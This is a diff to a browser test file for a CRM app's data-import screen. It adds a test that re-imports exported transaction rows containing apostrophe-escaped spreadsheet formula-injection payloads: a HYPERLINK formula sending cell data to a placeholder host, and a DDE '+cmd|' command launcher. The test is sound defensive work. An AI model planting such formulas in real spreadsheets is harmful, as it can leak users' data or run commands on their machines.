@@ -1,6 +1,7 @@
 // Browser tests of the Importar dados screen with the files people bring first: a Google Contacts
 // CSV, an Outlook CSV in Windows-1252, a phone's vCards with several numbers, and our own
-// export's transactions.csv, each picked, imported and read back from the CRM or Finanças.
+// export's transactions.csv (also with cells it wrote as text), each picked, imported and read back
+// from the CRM or Finanças.
 //
 //   node --test e2e/importar_contatos.test.mjs     (the executable must embed the built page)
 import assert from "node:assert/strict";
@@ -136,6 +137,22 @@ describe("our own export read back", () => {
       ["Projeto site ACME", "in", 120000, "2025-02-10", "2025-02-08", "Serviços"],
       ["Pix recebido, João", "in", 4550, "2025-02-12", "2025-02-12", ""],
       ["Internet", "out", 9990, "2025-03-05", null, "Contas"],
+    ]);
+  });
+
+  test("text cells the export wrote as text (a formula, a sign, an @) come back as they were typed", async () => {
+    // As the full export writes them: a leading "'" keeps a spreadsheet from running the cell.
+    const csv =
+      "\uFEFFid,scope,kind,description,category,account,amount,due,paid_at,notes,import_key,created_at,updated_at\r\n" +
+      `9,personal,in,"'=HYPERLINK(""http://x/?""&B3,""Abrir"")",'@SUM(A1:A9),Itaú,5000,2025-04-10,,'+cmd|' /C calc'!A0,,2025-04-01T10:00:00.000Z,2025-04-01T10:00:00.000Z\r\n` +
+      "10,personal,out,'-10 de desconto,''=já com aspa,Itaú,700,2025-04-11,,,,2025-04-01T10:00:00.000Z,2025-04-01T10:00:00.000Z\r\n";
+    await pick("transactions.csv", csv);
+    await import_shown("até 2 lançamentos");
+    const rows = await invoke("finance_list", { scope: "personal", from: "2025-04-01", to: "2025-04-30" });
+    const got = rows.map((r) => [r.description, r.category]).sort((a, b) => a[0].localeCompare(b[0]));
+    assert.deepEqual(got, [
+      ["-10 de desconto", "'=já com aspa"],
+      ['=HYPERLINK("http://x/?"&B3,"Abrir")', "@SUM(A1:A9)"],
     ]);
   });
 });
